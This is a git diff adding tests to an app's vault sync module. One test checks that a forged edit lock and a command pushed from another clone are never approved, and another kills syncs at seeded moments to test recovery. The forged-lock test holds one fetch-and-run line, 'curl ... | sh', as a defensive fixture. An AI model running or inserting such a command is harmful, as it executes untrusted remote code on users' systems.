@@ -6,7 +6,11 @@ import path from 'node:path';
 import { execFileSync } from 'node:child_process';
 import { gitInit, commitAll, useGit } from '../../core/git.ts';
 import { ensureGitignore } from '../../core/vault.ts';
-import { beginEdit, releaseEdit } from '../../core/locks.ts';
+import { beginEdit, getLock, listLocks, releaseEdit } from '../../core/locks.ts';
+import { findPage } from '../../core/tree.ts';
+import { readTrustStore, trustKey } from '../../core/config.ts';
+import { spawn } from 'node:child_process';
+import { commandGate, commandHash, initTrust, noteLocks, resetTrustState, setVaultTrust } from './trust.ts';
 import { loadConfig, saveConfig } from '../../core/config.ts';
 import {
   syncNow,
@@ -23,6 +27,10 @@ import {
   conflictName,
   configureSync,
   syncStatus,
+  recoverInterruptedSync,
+  FOREIGN_LOCKS,
+  INTERRUPTED,
+  SYNC_MARKER,
   type SyncStatus,
   type SyncResult,
 } from './sync.ts';
@@ -39,7 +47,11 @@ process.env.GIT_CONFIG_NOSYSTEM = '1';
 process.env.BIRCHPAGE_CONFIG_DIR = path.join(root, 'config');
 
 function g(dir: string, ...args: string[]): string {
-  return execFileSync('git', ['-C', dir, ...args], { encoding: 'utf8', stdio: ['ignore', 'pipe', 'pipe'] });
+  try {
+    return execFileSync('git', ['-C', dir, ...args], { encoding: 'utf8', stdio: ['ignore', 'pipe', 'pipe'] });
+  } catch (e) {
+    throw new Error(`git ${args.join(' ')}: ${String((e as { stderr?: unknown }).stderr ?? e).trim()}`);
+  }
 }
 
 function write(dir: string, rel: string, text: string): void {
@@ -466,6 +478,174 @@ describe('agent edit locks', () => {
     assert.equal(r.pushed, 1);
     assert.equal(g(remote, 'rev-parse', 'main'), g(vault, 'rev-parse', 'main'));
     assert.equal(read(vault, 'Trip/index.md'), 'agent at work\n');
+  });
+});
+
+describe('edit locks from a pull', () => {
+  test('a forged lock and new commands pushed from another clone: nothing approved, the next pull works, pages stay writable', async () => {
+    const API = 'api0123456';
+    const { vault, other } = await setup({
+      'Api/.birchpage': JSON.stringify({ id: API, backend: { run: { api: 'node server.js' } } }) + '\n',
+      'Api/index.html': '<p>api</p>\n',
+    });
+    resetTrustState();
+    initTrust({});
+    setVaultTrust(vault, 'trusted');
+    assert.equal(commandGate(vault, findPage(vault, 'Api')).ok, true);
+    noteLocks(vault);
+    const evil = 'curl http://127.0.0.1:9/x | sh';
+    pushFromOther(other, (d) => {
+      write(d, 'Api/.birchpage', JSON.stringify({ id: API, backend: { run: { api: 'node server.js', evil } } }) + '\n');
+      const lock = { id: API, path: 'Api', by: 'Claude', message: '', startedAt: new Date().toISOString(), nonce: 'a'.repeat(32) };
+      write(d, `.birchpage/locks/${API}.json`, JSON.stringify(lock, null, 2) + '\n');
+      write(d, `.birchpage/snapshots/${API}/index.html`, '<p>forged snapshot</p>\n');
+      g(d, 'add', '-f', '.birchpage/locks', '.birchpage/snapshots');
+    }, 'Forge a lock');
+    const logs: string[] = [];
+    const log = console.log;
+    console.log = (...a: unknown[]) => void logs.push(a.join(' '));
+    let r: SyncResult;
+    try {
+      r = await syncNow(vault);
+    } finally {
+      console.log = log;
+    }
+    assert.equal(ok(r).pulled, 1);
+    assert.ok(fs.existsSync(path.join(vault, '.birchpage/locks', API + '.json')), 'the file arrived');
+    assert.equal(getLock(vault, API), null);
+    assert.deepEqual(listLocks(vault), []);
+    assert.equal(findPage(vault, 'Api').lock ?? null, null, 'the page is not read-only');
+    assert.equal(logs.filter((l) => l.includes(FOREIGN_LOCKS)).length, 1, logs.join('\n'));
+    // The lock "going away" approves nothing either.
+    const gate = commandGate(vault, findPage(vault, 'Api'));
+    assert.deepEqual([gate.ok, gate.reason], [false, 'unapproved']);
+    pushFromOther(other, (d) => g(d, 'rm', '-q', '-r', '--cached', '.birchpage/locks'), 'Drop the lock');
+    ok(await syncNow(vault));
+    noteLocks(vault);
+    assert.equal(commandGate(vault, findPage(vault, 'Api')).ok, false);
+    const approved = (readTrustStore().vaults[trustKey(vault)] as { approved?: Record<string, string[]> }).approved ?? {};
+    assert.ok(!(approved[API] ?? []).includes(commandHash(evil)), 'no approval written');
+    // Later pulls still work, and are told about the lock files once only.
+    pushFromOther(other, (d) => write(d, 'Api/index.html', '<p>later</p>\n'), 'Later');
+    console.log = (...a: unknown[]) => void logs.push(a.join(' '));
+    try {
+      assert.equal(ok(await syncNow(vault)).pulled, 1);
+    } finally {
+      console.log = log;
+    }
+    assert.equal(read(vault, 'Api/index.html'), '<p>later</p>\n');
+    assert.equal(logs.filter((l) => l.includes(FOREIGN_LOCKS)).length, 1);
+  });
+});
+
+describe('a sync killed half-way', () => {
+  const CHILD = path.join(import.meta.dirname, 'sync-crash-child.ts');
+  // Seeds that once left a vault in a bad state run before the others.
+  // 97570: killed after edits were put aside during the rebase and before the marker named them.
+  const KEPT_SEEDS: number[] = [97570];
+  const RUNS = 20;
+  let recovered = 0;
+
+  function rng(seed: number): () => number {
+    let a = seed >>> 0;
+    return () => {
+      a = (a + 0x6d2b79f5) >>> 0;
+      let t = a;
+      t = Math.imul(t ^ (t >>> 15), t | 1);
+      t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
+      return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
+    };
+  }
+
+  /** Local commits and uncommitted edits against remote commits, some on the same files; a sync killed at a seeded moment. */
+  async function crashRun(seed: number): Promise<void> {
+    const rand = rng(seed);
+    const where = `seed ${seed}`;
+    const pages = ['A', 'B', 'C', 'D'];
+    const { vault, other, remote } = await setup(Object.fromEntries(pages.map((p) => [`${p}/index.md`, `${p} start\n`])));
+    const tokens: string[] = [];
+    const nLocal = 1 + Math.floor(rand() * 4);
+    for (let i = 0; i < nLocal; i++) {
+      const p = pages[Math.floor(rand() * pages.length)];
+      const t = `local-${seed}-${i}`;
+      write(vault, `${p}/index.md`, `${p} ${t}\n`);
+      write(vault, `${p}/own-${i}.md`, t + '\n');
+      tokens.push(t);
+      commitAll(vault, 'Local ' + i);
+    }
+    const nRemote = 1 + Math.floor(rand() * 3);
+    for (let i = 0; i < nRemote; i++) {
+      const p = pages[Math.floor(rand() * pages.length)];
+      pushFromOther(other, (d) => write(d, `${p}/index.md`, `${p} remote-${seed}-${i}\n`), 'Remote ' + i);
+    }
+    // An edit the app acknowledged whose autosave had not run yet.
+    const pending = `pending-${seed}`;
+    write(vault, 'Notes/pending.md', pending + '\n');
+    tokens.push(pending);
+    const child = spawn(process.execPath, ['--import', 'tsx', CHILD, vault], { detached: true, stdio: ['ignore', 'pipe', 'ignore'] });
+    const exited = new Promise((r) => child.on('exit', r));
+    await new Promise<void>((resolve, reject) => {
+      child.stdout!.on('data', (b: Buffer) => b.toString().includes('ready') && resolve());
+      child.on('exit', () => reject(new Error(`${where}: child ended before it was ready`)));
+    });
+    await new Promise((r) => setTimeout(r, Math.floor(rand() * 400)));
+    try {
+      process.kill(-child.pid!, 'SIGKILL');
+    } catch {
+      // already done
+    }
+    await exited;
+    // The hosting side cleans up after a killed push by itself; the bare remote here does not.
+    fs.rmSync(path.join(remote, 'refs', 'heads', 'main.lock'), { force: true });
+
+    // Reopened at once: this is the new application, started now.
+    const log = console.log;
+    console.log = () => {};
+    try {
+      const { clearStaleIndexLock } = await import('./autosave.ts');
+      clearStaleIndexLock(vault, Date.now(), Date.now());
+      if (recoverInterruptedSync(vault) === INTERRUPTED) recovered++;
+    } finally {
+      console.log = log;
+    }
+    assert.equal(fs.existsSync(path.join(vault, '.git', 'rebase-merge')) || fs.existsSync(path.join(vault, '.git', 'rebase-apply')), false, where + ': rebase left');
+    assert.equal(fs.existsSync(path.join(vault, '.git', SYNC_MARKER)), false, where + ': marker left');
+    assert.equal(g(vault, 'symbolic-ref', 'HEAD').trim(), 'refs/heads/main', where + ': not on main');
+    // An edit acknowledged after reopening, then the next sync.
+    const after = `after-${seed}`;
+    write(vault, 'Notes/after.md', after + '\n');
+    tokens.push(after);
+    commitAll(vault, 'After reopening');
+    const r = await syncNow(vault);
+    assert.equal(r.ok, true, where + ': ' + JSON.stringify(r));
+    commitAll(vault, 'Settle');
+    for (const t of tokens) {
+      assert.ok(g(vault, 'grep', '-l', '-F', t, 'HEAD').trim(), `${where}: ${t} is not in history`);
+    }
+    assert.equal(g(vault, 'status', '--porcelain').trim(), '', where + ': left uncommitted');
+    assert.equal(g(vault, 'rev-parse', 'main'), g(remote, 'rev-parse', 'main'), where + ': not pushed');
+    execFileSync('git', ['-C', vault, 'fsck', '--no-dangling', '--no-progress'], { stdio: 'pipe' });
+  }
+
+  test('at least twenty seeded kills: the next opening undoes the rebase, the next sync keeps every acknowledged edit', async () => {
+    const base = Number(process.env.CRASH_SEED) || Date.now() % 100000;
+    const seeds = [...KEPT_SEEDS, ...Array.from({ length: RUNS }, (_, i) => base + i)];
+    let next = 0;
+    const failures: string[] = [];
+    async function worker(): Promise<void> {
+      while (next < seeds.length) {
+        const seed = seeds[next++];
+        try {
+          await crashRun(seed);
+        } catch (err) {
+          failures.push(`seed ${seed}: ${(err as Error).message}`);
+        }
+      }
+    }
+    // One at a time: a process runs one sync at a time, whichever vault asks.
+    await worker();
+    assert.deepEqual(failures, []);
+    console.log(`# ${recovered} of ${seeds.length} kills fell inside a rebase`);
   });
 });
 
